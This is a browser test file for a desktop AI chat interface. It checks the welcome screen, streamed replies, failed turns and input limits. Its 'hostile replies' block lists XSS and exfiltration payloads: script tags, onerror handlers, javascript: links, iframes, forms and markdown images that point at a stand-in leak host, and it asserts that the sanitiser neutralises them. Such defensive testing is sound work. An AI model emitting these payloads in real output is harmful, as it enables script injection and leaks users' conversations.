// The chat view in headless chromium with the shared fake bridge: welcome, turns, streaming,
// failures, the composer's limits, hostile replies.
//   node --test chat.test.mjs  (VELTO_PAGE_DIST, VELTO_SCREENSHOTS)
import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { answerOf, emit, fail, finish, nextFrame, openChat, send, turn, turns } from './chat_fixture.mjs';
import { WAIT, pageUrl, shot, usePage } from './page_harness.mjs';

usePage();

describe('welcome', () => {
  it('shows the greeting as text with the name bold, the input and a closed tools panel that opens and closes', async () => {
    const { page, logs } = await openChat();
    const container = page.locator('#home-assistant-interface .pavin-chat-container');
    assert.equal(await container.getAttribute('class'), 'pavin-chat-container welcome-mode');
    assert.equal(await page.locator('#greeting-text strong.user-name').textContent(), 'ada');
    assert.equal(await page.locator('#greeting-text b').count(), 0);
    // The name is set in the title's own size, inline with the phrase.
    assert.deepEqual(await page.evaluate(() => {
      const title = getComputedStyle(document.getElementById('greeting-text'));
      const name = getComputedStyle(document.querySelector('#greeting-text strong.user-name'));
      return [name.fontSize === title.fontSize, name.paddingLeft];
    }), [true, '0px']);
    assert.equal(await page.locator('#metaballs-container canvas').count(), 1);
    const input = page.locator('#assistant-input');
    assert.equal(await input.getAttribute('placeholder'), 'Ask Velto...');
    assert.equal(await input.getAttribute('maxlength'), '8000');
    assert.equal(Math.round((await input.boundingBox()).height), 100);
    assert.equal(await page.locator('#tools-dropdown-content').innerText(), 'Loading tools...');
    assert.ok(Math.round((await page.locator('.pavin-input-section').boundingBox()).width) <= 700);
    await shot(page, 'chat-welcome.png');

    await page.click('#pavin-tools-btn-input');
    await page.locator('#pavin-tools-dropdown.active .tools-overview h3.tools-overview-title').waitFor(WAIT);
    const overview = await page.locator('.tools-overview').innerText();
    assert.match(overview, /follow\u2011ups/);
    assert.match(overview, /result\u2014less fiddling/);
    assert.equal(await page.locator('.tools-overview-list li strong').count(), 5);
    await shot(page, 'chat-tools-panel.png');
    // The open panel covers the small welcome area; the click lands on the area itself.
    await page.locator('#greeting-text').dispatchEvent('click');
    assert.equal(await page.locator('#pavin-tools-dropdown.active').count(), 0);
    await page.click('#pavin-tools-btn-input');
    await page.locator('#pavin-tools-dropdown.active .tools-overview').waitFor(WAIT);
    assert.equal(await page.locator('.tools-overview-list li').count(), 5);
    assert.deepEqual(logs.filter((l) => /Content Security Policy|Refused to|pageerror/i.test(l)), []);
    await page.close();
  });
});

describe('turns', () => {
  it('listens before sending; keeps one thinking phrase through tools; streams; finishes with the rating button', async () => {
    const { page, logs } = await openChat();
    await send(page, '  list the parts  ');
    const calls = await page.evaluate(() => window.__fake.calls.map((c) => c.command));
    const sendAt = calls.indexOf('chat_send_message');
    const listens = calls.map((c, i) => (c === 'plugin:event|listen' ? i : -1)).filter((i) => i >= 0);
    assert.ok(listens.filter((i) => i < sendAt).length >= 2, calls.join(','));
    const args = await page.evaluate(() => window.__turns[0].args);
    assert.equal(args.message, 'list the parts');
    assert.equal(args.maxIterations, 15);
    assert.match(args.userId, /^session_\d+_[0-9a-z]{1,9}$/);

    await page.locator('.pavin-chat-container.chat-mode').waitFor(WAIT);
    assert.equal(await page.locator('.pavin-welcome-state').count(), 0);
    assert.equal(await page.locator('#metaballs-container').count(), 0);
    assert.equal(await page.locator('#assistant-input').isDisabled(), true);
    assert.equal(await page.locator('#assistant-send-btn .pavin-spinner').count(), 1);
    const line = page.locator('.assistant-message .streaming-indicator .pavin-tool-inline-running.text-shimmer');
    await line.waitFor(WAIT);
    const phrase = await line.textContent();
    assert.ok(['Thinking...', 'Working...', 'Processing...', 'Calculating...', 'Analyzing...', 'Discombobulating...',
      'Contemplating...', 'Ruminating...', 'Cogitating...', 'Pondering...'].includes(phrase));
    assert.equal(await line.evaluate((e) => e.style.getPropertyValue('--spread')), `${2 * phrase.length}px`);
    await emit(page, 'chat-stream', { type: 'tool_call', tool_name: 'cad_ListComponents', tool_call_id: 'call_1' });
    await emit(page, 'chat-stream', { type: 'tool_result', tool_call_id: 'call_1', result: { components: 3 } });
    await nextFrame(page);
    assert.equal(await line.textContent(), phrase);
    assert.doesNotMatch(await page.locator('#pavin-messages-area').innerText(), /cad_ListComponents/);

    await emit(page, 'azure-chat-stream-chunk', 'Here are ');
    await page.waitForFunction(() => !document.querySelector('.streaming-indicator'), null, WAIT);
    await emit(page, 'azure-chat-stream-chunk', 'the parts');
    await page.waitForFunction(() => document.querySelector('.assistant-message .message-content.streaming')?.innerText.includes('Here are the parts'), null, WAIT);
    assert.equal(await page.locator('.rate-reply-btn').count(), 0);
    await finish(page, answerOf('Three parts:\n\n```js\nconst parts = 3;\n```'));
    await page.locator('.rate-reply-btn').waitFor(WAIT);
    assert.equal(await page.locator('.message-content.streaming').count(), 0);
    assert.equal(await page.locator('#assistant-input').isDisabled(), false);
    assert.equal(await page.locator('#assistant-send-btn i.fa-paper-plane').count(), 1);
    const record = await page.evaluate(() => window.app.assistantInterface.messages[1]);
    assert.deepEqual(record.toolCalls, [{ id: 'call_1', name: 'cad_ListComponents', status: 'completed', result: { components: 3 } }]);
    assert.equal(record.thinkingPhrase, undefined);
    assert.equal(await page.locator('pre.has-copy code.hljs.language-js').count(), 1);
    await page.waitForFunction(() => document.activeElement?.id === 'assistant-input', null, WAIT);
    await shot(page, 'chat-reply-code.png');
    assert.ok(!logs.some((l) => l.startsWith('pageerror')), logs.join('\n'));
    await page.close();
  });

  it('a failed turn keeps the placeholder, adds the error entry without a rating and re-enables the input', async () => {
    const { page } = await openChat();
    await send(page, 'do it');
    await emit(page, 'azure-chat-stream-chunk', 'partial');
    await fail(page, 'Max iterations (15) reached without final answer');
    await page.waitForFunction(() => document.querySelectorAll('.assistant-message').length === 2, null, WAIT);
    const texts = await page.locator('.assistant-message .message-content').allInnerTexts();
    assert.deepEqual(texts.map((t) => t.trim()), ['partial', 'Error: Max iterations (15) reached without final answer']);
    assert.equal(await page.locator('.rate-reply-btn').count(), 0);
    assert.equal(await page.locator('.streaming-indicator').count(), 0);
    assert.equal(await page.locator('#assistant-input').isDisabled(), false);
    await page.close();
  });

  it('blank input sends nothing; the counter and send button follow the limit; Shift+Enter adds a line; the box grows to 200 px', async () => {
    const { page } = await openChat();
    await page.fill('#assistant-input', '   ');
    await page.press('#assistant-input', 'Enter');
    await page.click('#assistant-send-btn');
    assert.equal(await turns(page), 0);
    const setText = (n) => page.evaluate((count) => {
      const input = document.getElementById('assistant-input');
      input.value = 'x'.repeat(count);
      input.dispatchEvent(new Event('input', { bubbles: true }));
    }, n);
    const state = () => page.evaluate(() => ({
      visible: document.getElementById('pavin-char-counter').classList.contains('visible'),
      text: document.getElementById('char-count').textContent,
      title: document.getElementById('assistant-send-btn').title,
      disabled: document.getElementById('assistant-send-btn').disabled,
    }));
    await setText(7979);
    assert.deepEqual({ ...(await state()), text: undefined }, { visible: false, text: undefined, title: 'Send message', disabled: false });
    await setText(7980);
    assert.deepEqual(await state(), { visible: true, text: '20 characters left', title: '20 characters remaining', disabled: false });
    await setText(8000);
    assert.deepEqual(await state(), { visible: true, text: '0 characters left', title: 'Message too long', disabled: true });
    await page.press('#assistant-input', 'Enter');
    await page.waitForFunction(() => (window.__turns ?? []).length === 1, null, WAIT);
    assert.equal((await page.evaluate(() => window.__turns[0].args.message)).length, 8000);
    assert.equal(await page.inputValue('#assistant-input'), '');
    assert.equal((await state()).visible, false);
    assert.equal(Math.round((await page.locator('#assistant-input').boundingBox()).height), 100);
    await finish(page, answerOf('ok'));
    await page.waitForFunction(() => !document.getElementById('assistant-input').disabled, null, WAIT);

    await page.click('#assistant-input');
    await page.keyboard.type('one');
    await page.keyboard.press('Shift+Enter');
    await page.keyboard.type('two');
    assert.equal(await page.inputValue('#assistant-input'), 'one\ntwo');
    assert.equal(await turns(page), 1);
    for (let i = 0; i < 12; i += 1) await page.keyboard.press('Shift+Enter');
    const box = page.locator('#assistant-input');
    await page.waitForFunction(() => document.getElementById('assistant-input').getBoundingClientRect().height >= 199, null, WAIT);
    assert.equal(Math.round((await box.boundingBox()).height), 200);
    assert.ok(await box.evaluate((e) => e.scrollHeight > e.clientHeight));
    assert.equal(await page.locator('#assistant-send-btn').evaluate((e) => e.style.bottom), '12px');
    await page.close();
  });
});

describe('hostile replies', () => {
  const hostile = [
    ['script element', '<script>window.__pwned = 1</script>hi'],
    ['event attribute', '<img src="x" onerror="window.__pwned = 1">'],
    ['foreign image', '![secret](http://leak.example.invalid/c?q=conversation)'],
    ['javascript link', '[click](javascript:window.__pwned=1)'],
    ['iframe', '<iframe src="http://leak.example.invalid/frame"></iframe>'],
    ['style', '<style>body{background:url(http://leak.example.invalid/s)}</style><p style="background:url(http://leak.example.invalid/p)">x</p>'],
    ['form', '<form action="http://leak.example.invalid/f"><input name="q" value="v"><button>go</button></form>'],
    ['object and embed', '<object data="http://leak.example.invalid/o"></object><embed src="http://leak.example.invalid/e">'],
    ['id clobbering', '<div id="assistant-input">fake</div><a id="char-count" name="char-count">x</a>'],
    ['svg', '<svg><image href="http://leak.example.invalid/svg"/></svg>'],
    ['table cell markup', '```table\n{"headers":["<img src=http://leak.example.invalid/t>"],"rows":[["<b>x</b>"]]}\n```'],
  ];

  it('none of them runs code, loads anything foreign, or adds active elements', async () => {
    const { page, requests } = await openChat();
    for (const [, reply] of hostile) await turn(page, 'q', reply);
    await page.waitForTimeout(200);
    assert.equal(await page.evaluate(() => window.__pwned), undefined);
    const area = page.locator('#pavin-messages-area');
    for (const selector of ['script', 'style', 'iframe', 'object', 'embed', 'form', 'input', 'svg', '[style*="url"]',
      '.message-content [id]', '.message-content [name]', 'a[href^="javascript"]']) {
      assert.equal(await area.locator(selector).count(), 0, selector);
    }
    assert.deepEqual(requests.filter((u) => u.includes('leak.example.invalid')), []);
    // Only images of the page's own origin stay images.
    assert.deepEqual(await area.evaluate((a) => [...a.querySelectorAll('img')].filter((i) => !i.src.startsWith(location.origin))
      .map((i) => i.src)), []);
    assert.equal(await page.locator('#assistant-input').evaluate((e) => e.tagName), 'TEXTAREA');
    const link = page.locator('a.external-image-link');
    assert.equal(await link.getAttribute('href'), 'http://leak.example.invalid/c?q=conversation');
    assert.equal(await page.locator('.dynamic-table th').textContent(), '<img src=http://leak.example.invalid/t>');
    // Links open in the system browser, not in the window.
    // The sign-in opened the provider's page already.
    const opened = await page.evaluate(() => window.__fake.callsOf('plugin:shell|open').length);
    await link.click();
    await page.waitForFunction((n) => window.__fake.callsOf('plugin:shell|open').length === n + 1, opened, WAIT);
    await page.waitForTimeout(200);
    assert.deepEqual(await page.evaluate((n) => window.__fake.callsOf('plugin:shell|open').slice(n).map((c) => c.args.path), opened),
      ['http://leak.example.invalid/c?q=conversation']);
    assert.ok(page.url().startsWith(pageUrl()));
    await page.close();
  });
});
